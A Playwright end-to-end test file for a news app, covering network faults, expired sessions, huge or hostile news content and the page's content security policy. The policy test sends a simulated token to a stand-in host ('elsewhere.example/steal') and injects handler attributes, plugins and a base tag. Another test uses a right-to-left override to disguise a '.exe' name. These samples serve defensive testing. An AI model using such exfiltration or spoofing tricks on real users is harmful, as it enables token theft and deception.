/*
 * End-to-end tests of the app under faults beyond a plain error answer: requests that hang or find
 * no connection, a session that has ended, hostile or huge news content, and the page's content
 * security policy. Routes on the page stand between the app and the local server: `endSession`
 * refuses requests that carry a token, and `serveNews` puts made-up items in place of the server's
 * news. Routes go in before the load, reload or click that should meet them. Some tests also
 * measure time inside the page or in the test process and hold it under a limit.
 */
import type { Page, Route } from "@playwright/test";
import { demo, logIn } from "./citizen";
import { expect, type LocalServer, storedSettings, test, waitForSetting } from "./fixtures";

const question = "Tamorel uygulamasına üye misiniz?";

/**
 * Compares the origin and the whole path, so "/news" does not match "/news/1". Building a URL from
 * `server.api` plus the path reduces both sides to the same form, without the query.
 */
const apiPath = (server: LocalServer, path: string) => (url: URL) =>
  url.origin === server.origin && url.pathname === new URL(`${server.api}${path}`).pathname;

/**
 * Returns only when `USER` is in the stored settings, because the tests that follow reload or log
 * out and depend on what was stored.
 */
async function startLoggedIn(page: Page): Promise<void> {
  await page.goto("/");
  await logIn(page);
  await waitForSetting(page, "USER");
}

test.describe("a current-user fetch that does not end", () => {
  // Each entry gives the end of a test title and the route handler for the fault. The first
  // handler neither answers nor aborts, which leaves the request pending.
  const faults: [string, (route: Route) => Promise<void> | void][] = [
    ["hangs", () => {}],
    // The authenticated client holds a request that found no connection until the network comes back.
    ["finds no connection", (route) => route.abort("internetdisconnected")],
  ];
  for (const [name, fault] of faults) {
    test(`a reload while "/user/me" ${name} shows the home screen with the stored user`, async ({
      page,
      server,
    }) => {
      // The login runs before the fault is installed, so only the reload meets it.
      await startLoggedIn(page);
      await page.route(apiPath(server, "/user/me"), fault);
      // Waits for the request and not for a response, since under either fault no response comes.
      const fetched = page.waitForRequest((request) => apiPath(server, "/user/me")(new URL(request.url())));
      await page.reload();
      await fetched;
      // The wait is bounded at 3 seconds; unbounded it lasted minutes.
      await expect(page.getByRole("tab", { name: "Home" })).toBeVisible({ timeout: 8_000 });
      await expect(page.getByRole("heading", { name: "News" })).toBeVisible();
      // "/user/me" has given no answer since the reload, so the name shown here can only come from
      // what was stored before it.
      await page.getByRole("tab", { name: "Profile" }).click();
      await expect(page.getByText(demo.name)).toBeVisible();
    });
  }
});

test.describe("logout of a session the server has ended", () => {
  /** Every request with the token is refused, and so is the refresh (or it finds no connection). */
  async function endSession(page: Page, server: LocalServer, refresh: (route: Route) => Promise<void>) {
    // The authorization header decides: requests without one, such as those of a visitor who is
    // not logged in, still reach the server.
    await page.route(
      (url) => url.origin === server.origin && url.pathname.startsWith("/api/public/api/"),
      (route) =>
        route.request().headers().authorization
          ? route.fulfill({ status: 401, contentType: "application/json", body: '{"error":"expired"}' })
          : route.fallback(),
    );
    // Playwright tries the route registered last first, so this handler decides about the refresh
    // even if that request carries the token.
    await page.route(apiPath(server, "/user/login/refresh"), refresh);
  }

  test("token and refresh refused: Logout ends the session on the phone", async ({ page, server }) => {
    await startLoggedIn(page);
    await endSession(page, server, (route) =>
      route.fulfill({ status: 401, contentType: "application/json", body: '{"error":"expired"}' }),
    );
    const refreshed = page.waitForResponse((response) =>
      apiPath(server, "/user/login/refresh")(new URL(response.url())),
    );
    await page.getByRole("button", { name: "Logout" }).click();
    await refreshed;
    await expect(page.getByRole("button", { name: "Login" })).toBeVisible();
    await expect(page.getByText(demo.name)).toHaveCount(0);
    // A refused refresh is an answer, so it must not be reported as a missing connection.
    await expect(page.getByText("Need to internet connection")).toHaveCount(0);
    // Polled, because the settings may be cleared a moment after the screen has changed.
    await expect.poll(async () => Object.keys(await storedSettings(page))).not.toContain("USER");
    const stored = await storedSettings(page);
    expect(stored).not.toHaveProperty("TOKEN");
    // Logging out removes the user and the token but not the other settings.
    expect(stored).toHaveProperty("URL");
    // After a reload the app starts logged out.
    await page.reload();
    await page.getByRole("tab", { name: "Profile" }).click();
    await expect(page.getByText(question)).toBeVisible();
  });

  test("token refused and no connection for the refresh: the red bar, still logged in", async ({
    page,
    server,
  }) => {
    await startLoggedIn(page);
    // Without an answer to the refresh the app cannot know that the session is over, so it has to
    // keep the user and the token, as the checks at the end confirm.
    await endSession(page, server, (route) => route.abort("internetdisconnected"));
    await page.getByRole("button", { name: "Logout" }).click();
    const bar = page.getByRole("status").filter({ hasText: "Need to internet connection" });
    await expect(bar).toBeVisible();
    await expect(page.getByText(demo.name)).toBeVisible();
    const stored = await storedSettings(page);
    expect(stored).toHaveProperty("TOKEN");
    expect(stored).toHaveProperty("USER");
  });
});

/** A news list of the given items and their detail answers, instead of the server's own. */
async function serveNews(page: Page, server: LocalServer, items: Record<string, unknown>[]): Promise<void> {
  // The list and the details need a route each, because `apiPath` matches the exact path only.
  await page.route(apiPath(server, "/news"), (route) => route.fulfill({ json: items }));
  await page.route(
    (url) => url.origin === server.origin && /\/api\/public\/api\/news\/\d+$/.test(url.pathname),
    (route) => {
      // The last part of the path is the id: ".../news/7" gives 7. An id that is not among the
      // items is answered with an empty object.
      const id = Number(new URL(route.request().url()).pathname.split("/").pop());
      return route.fulfill({ json: items.find((item) => item.id === id) ?? {} });
    },
  );
}

/**
 * `fields` is spread last, so a test overrides just the values it cares about.
 */
const newsItem = (id: number, fields: Record<string, unknown> = {}) => ({
  id,
  created_at: "2025-06-01T14:30:00+03:00",
  title: `Haber ${id}`,
  second_title: null,
  image: null,
  content: "<p>İçerik</p>",
  ...fields,
});

test.describe("news content that tries to leave the app", () => {
  const away = "https://elsewhere.example/";
  // Each entry holds a name, the item's HTML and the element to tap. The image map is tapped
  // through its picture: the area covers the full 300 by 150, so a click in the middle, at 150,
  // 75, lands on it.
  const cases: [string, string, (page: Page) => ReturnType<Page["locator"]>][] = [
    [
      "an image map's area",
      `<img src="/media/news/park.svg" usemap="#m" width="300" height="150" alt="map">
       <map name="m"><area shape="rect" coords="0,0,300,150" href="${away}area" alt="Go"></map>`,
      (page) => page.getByRole("img", { name: "map" }),
    ],
    [
      "an SVG link",
      `<svg width="300" height="150"><a href="${away}svg"><rect width="300" height="150" fill="#c62828"/></a></svg>`,
      (page) => page.locator(".news-detail-content svg rect"),
    ],
    ["a plain link", `<p><a href="${away}a">Read more</a></p>`, (page) => page.getByText("Read more")],
  ];
  for (const [name, content, target] of cases) {
    test(`a tap on ${name} goes nowhere`, async ({ page, server }) => {
      const left: string[] = [];
      // Records every request to another origin before aborting it, so an attempt to leave is
      // noticed even though it cannot succeed.
      await page.route(
        (url) => url.origin !== server.origin,
        (route) => {
          left.push(route.request().url());
          return route.abort();
        },
      );
      await serveNews(page, server, [newsItem(1, { title: "Harita", content })]);
      await page.goto("/");
      await page.getByRole("button", { name: "Harita" }).click();
      await expect(page.getByRole("heading", { name: "Harita" })).toBeVisible();
      // The window hears the tap last: whether anything cancelled its default action (the navigation).
      await page.evaluate(() => {
        // If something stopped the event before it got here, the flag would stay undefined and the
        // check for `true` would fail.
        window.addEventListener("click", (event) => {
          (window as unknown as { tapCancelled: boolean }).tapCancelled = event.defaultPrevented;
        });
      });
      await target(page).click();
      expect(await page.evaluate(() => (window as unknown as { tapCancelled?: boolean }).tapCancelled)).toBe(
        true,
      );
      expect(new URL(page.url()).origin).toBe(server.origin);
      // Only addresses under `away` count. Requests to other foreign hosts are aborted as well but
      // do not fail the test.
      expect(left.filter((url) => url.startsWith(away))).toEqual([]);
      await page.getByRole("button", { name: "Back" }).click();
      await expect(page.getByRole("button", { name: "Harita" })).toBeVisible();
    });
  }
});

test("1 MB of one letter lays out quickly, keeps the page its width, and the page stays responsive", async ({
  page,
  server,
}) => {
  // A million letters without a space give the browser no ordinary place to break the line, so the
  // page would grow sideways unless the style allows breaks inside a word.
  const content = "ğ".repeat(1_000_000);
  await serveNews(page, server, [newsItem(1, { title: "Uzun", content })]);
  await page.goto("/");
  await page.getByRole("button", { name: "Uzun" }).click();
  await expect(page.getByRole("heading", { name: "Uzun" })).toBeVisible();
  const content_ = page.locator(".news-detail-content");
  await expect(content_).toBeVisible();
  // A font arriving later would cause another layout and change the measured work.
  await page.evaluate(() => document.fonts.ready);
  // The time one full layout of the content takes, the web font in place.
  const layoutMs = await content_.evaluate((element: HTMLElement) => {
    // Reading `offsetHeight` forces the pending layout at once. The first read settles the content
    // at 300px, so the timed part holds just the one layout caused by the next change of width.
    element.style.width = "300px";
    void element.offsetHeight;
    const started = performance.now();
    element.style.width = "";
    void element.offsetHeight;
    return performance.now() - started;
  });
  console.log(`layout of 1 MB of one letter: ${Math.round(layoutMs)} ms`);
  expect(layoutMs).toBeLessThan(5_000);
  // A scroll width larger than the window would mean that the content had pushed the page wider.
  const widths = await page.evaluate(() => [document.documentElement.scrollWidth, window.innerWidth]);
  expect(widths[0]).toBeLessThanOrEqual(widths[1]);
  const box = await content_.boundingBox();
  expect(box?.width).toBeLessThanOrEqual(390);
  await page.getByRole("button", { name: "Back" }).click();
  await expect(page.getByRole("button", { name: "Uzun" })).toBeVisible();
});

test("a right-to-left override in a title stays inside the title", async ({ page, server }) => {
  // The override character shows what follows it from right to left, so "gnp.exe" reads as
  // "exe.png" on screen.
  const title = "Rapor \u202Egnp.exe";
  await serveNews(page, server, [newsItem(1, { title, second_title: "\u202Ealt başlık" })]);
  await page.goto("/");
  const titleText = page.getByText(title, { exact: true });
  await expect(titleText).toBeVisible();
  // `unicode-bidi` is not inherited, so it has to be read on the element that holds the text
  // itself. "isolate" keeps the override from reordering the text around it.
  const isolation = (locator: ReturnType<Page["locator"]>) =>
    locator.evaluate((element) => getComputedStyle(element).unicodeBidi);
  expect(await isolation(titleText)).toBe("isolate");
  await titleText.click();
  const heading = page.getByRole("heading", { name: title });
  await expect(heading).toBeVisible();
  expect(await isolation(heading.getByText(title, { exact: true }))).toBe("isolate");
  expect(await isolation(page.getByText("\u202Ealt başlık", { exact: true }))).toBe("isolate");
});

const listTabs = [
  { tab: "Home", path: "/news", shown: (page: Page) => page.getByRole("heading", { name: "News" }) },
  { tab: "Campaign", path: "/campaign", shown: (page: Page) => page.getByText("Kent Kafe'de %20 indirim") },
];
for (const { tab, path, shown } of listTabs) {
  test(`the ${tab} tab's list that failed says so, and loads again when the connection comes back`, async ({
    page,
    context,
    server,
  }) => {
    const isList = apiPath(server, path);
    let requests = 0;
    let failing = true;
    // Counts before deciding, so failed attempts are included and the exact numbers below reveal
    // any extra request.
    await page.route(isList, (route) => {
      requests += 1;
      return failing ? route.abort("internetdisconnected") : route.fallback();
    });
    await page.goto("/");
    await page.getByRole("tab", { name: tab }).click();
    await expect.poll(() => requests).toBe(1);
    const failure = page.getByRole("alert").filter({ hasText: "Need to internet connection" });
    await expect(failure).toBeVisible();
    await expect(page.getByRole("button", { name: "Try again" })).toBeVisible();
    // The first failure was made by the route while the browser was online. Going offline sends
    // nothing, hence still 1, but it makes the return below a real change of connection for the
    // app to react to.
    await context.setOffline(true);
    expect(requests).toBe(1);
    failing = false;
    const answered = page.waitForResponse((response) => isList(new URL(response.url())));
    await context.setOffline(false);
    await answered;
    // One failed load plus one reload make 2; a second reload on the same return would show up
    // here.
    expect(requests).toBe(2);
    await expect(shown(page)).toBeVisible();
    await expect(failure).toHaveCount(0);
  });
}

test("10,000 news items: the first cards show quickly at a quarter of the CPU, pictures load only near the screen", async ({
  page,
  server,
}) => {
  // The ids run from 1 to 10,000, and each picture has its own query, so that one cached picture
  // cannot serve several cards and hide requests. The counter below compares the path only and so
  // counts them all.
  const items = Array.from({ length: 10_000 }, (_, index) =>
    newsItem(index + 1, { image: `media/news/park.svg?item=${index + 1}` }),
  );
  let pictures = 0;
  page.on("request", (request) => {
    if (new URL(request.url()).pathname === "/media/news/park.svg") pictures += 1;
  });
  await serveNews(page, server, items);
  const cdp = await page.context().newCDPSession(page);
  await cdp.send("Emulation.setCPUThrottlingRate", { rate: 4 });
  // The page notes the frame in which the first card is drawn.
  await page.addInitScript(() => {
    const marks = window as unknown as { firstCardAt?: number };
    // Runs before the page's own scripts and stops at the first card. Taking the time in an
    // animation frame ties it to drawing and not to the moment the element was inserted.
    const watch = new MutationObserver(() => {
      if (!document.querySelector(".news-card")) return;
      watch.disconnect();
      requestAnimationFrame(() => {
        marks.firstCardAt = performance.now();
      });
    });
    watch.observe(document, { childList: true, subtree: true });
  });
  await page.goto("/");
  // The space before and the "$" after keep "Haber 10" and "Haber 10000" from matching.
  await expect(page.getByRole("button", { name: / Haber 1$/ })).toBeVisible();
  const firstCardMs = await page.evaluate(() => {
    const answer = performance
      .getEntriesByType("resource")
      .find((entry) => entry.name.endsWith("/api/public/api/news")) as PerformanceResourceTiming;
    // Both times count from the start of the page load, so they can be subtracted. If the card was
    // never noted the result is NaN, which fails the comparison with the limit.
    return ((window as unknown as { firstCardAt: number }).firstCardAt ?? Number.NaN) - answer.responseEnd;
  });
  console.log(
    `10,000 items, 4x CPU slowdown: first card drawn ${Math.round(firstCardMs)} ms after the answer`,
  );
  expect(firstCardMs).toBeLessThan(5_000);
  // At least one request proves that pictures load and are counted; fewer than 50 out of 10,000
  // proves that the distant ones wait.
  expect(pictures).toBeGreaterThan(0);
  expect(pictures).toBeLessThan(50);

  // Scrolling on draws the cards that come near (and only those: the first has gone).
  const content = page.locator("ion-content").filter({ has: page.getByRole("heading", { name: "News" }) });
  // An `ion-content` scrolls through an inner element, which its `getScrollElement` method hands
  // out; setting `scrollTop` on the outer one would not move the list.
  await content.evaluate(async (element) => {
    const ionContent = element as unknown as { getScrollElement(): Promise<HTMLElement> };
    const scroller = await ionContent.getScrollElement();
    // Moves the list to 5600 px from its top, where card 20 has to be among those drawn.
    scroller.scrollTop = 20 * 280;
  });
  await expect(page.getByRole("button", { name: / Haber 20$/ })).toBeAttached();
  await expect(page.getByRole("button", { name: / Haber 1$/ })).toHaveCount(0);

  // Measured in the test process, so the time includes the clicks and the waiting for visibility,
  // not just the page's work.
  const switchedAt = Date.now();
  await page.getByRole("tab", { name: "Profile" }).click();
  await expect(page.getByText(question)).toBeVisible();
  await page.getByRole("tab", { name: "Home" }).click();
  // The tab comes back where the reader left it.
  await expect(page.getByRole("button", { name: / Haber 20$/ })).toBeVisible();
  const switchMs = Date.now() - switchedAt;
  console.log(`10,000 items, 4x CPU slowdown: away and back to the news tab in ${switchMs} ms`);
  expect(switchMs).toBeLessThan(8_000);
});

test("the app's page connects to no host but its server, runs no handler attribute, loads no plugin or base address", async ({
  page,
  server,
}) => {
  await page.goto("/");
  await expect(page.getByRole("heading", { name: "News" })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    // Listening starts before the first forbidden action, so that no report is missed.
    document.addEventListener("securitypolicyviolation", (event) => violations.push(event.violatedDirective));
    // A rejected request becomes `false`. That alone could also mean an unreachable host, which is
    // why the reported violations are checked as well.
    const reached = await fetch("https://elsewhere.example/steal", { method: "POST", body: "token" }).then(
      () => true,
      () => false,
    );
    const plugin = document.createElement("object");
    plugin.data = "https://elsewhere.example/plugin.swf";
    document.body.append(plugin);
    const flags = window as unknown as { handlerRan?: boolean };
    const picture = document.createElement("img");
    picture.setAttribute("onerror", "window.handlerRan = true");
    // A listener added by script is not a handler attribute and still runs. Once it has, the error
    // has really happened, so an unset `handlerRan` means that the attribute was blocked and not
    // merely late.
    const failed = new Promise((resolve) => picture.addEventListener("error", resolve));
    picture.src = "data:,";
    document.body.append(picture);
    await failed;
    const base = document.createElement("base");
    base.href = "https://elsewhere.example/";
    document.head.append(base);
    // Each refusal is reported once the browser gets to it, which a busy page may delay: wait for all four.
    const expected = ["connect-src", "object-src", "base-uri", "script-src-attr"];
    // Gives up after 5 seconds instead of hanging; the assertion on the violations then shows
    // which one did not come. The 20 ms pauses let the browser deliver the events.
    const waitUntil = performance.now() + 5000;
    while (!expected.every((directive) => violations.includes(directive)) && performance.now() < waitUntil)
      await new Promise((resolve) => setTimeout(resolve, 20));
    plugin.remove();
    base.remove();
    picture.remove();
    return { reached, violations, handlerRan: flags.handlerRan === true };
  });
  expect(outcome.reached).toBe(false);
  expect(outcome.handlerRan).toBe(false);
  // The page carries the policy itself, for the phones' builds that have no server in front.
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  for (const directive of ["connect-src 'self' blob: data:", "script-src-attr 'none'", "object-src 'none'"]) {
    expect(meta).toContain(directive);
  }
  // The order of the reports does not matter, and further ones are allowed.
  expect(outcome.violations).toEqual(
    expect.arrayContaining(["connect-src", "object-src", "base-uri", "script-src-attr"]),
  );
  // The app's own server stays reachable.
  expect(await page.evaluate(async (api) => (await fetch(`${api}/news`)).status, server.api)).toBe(200);
});
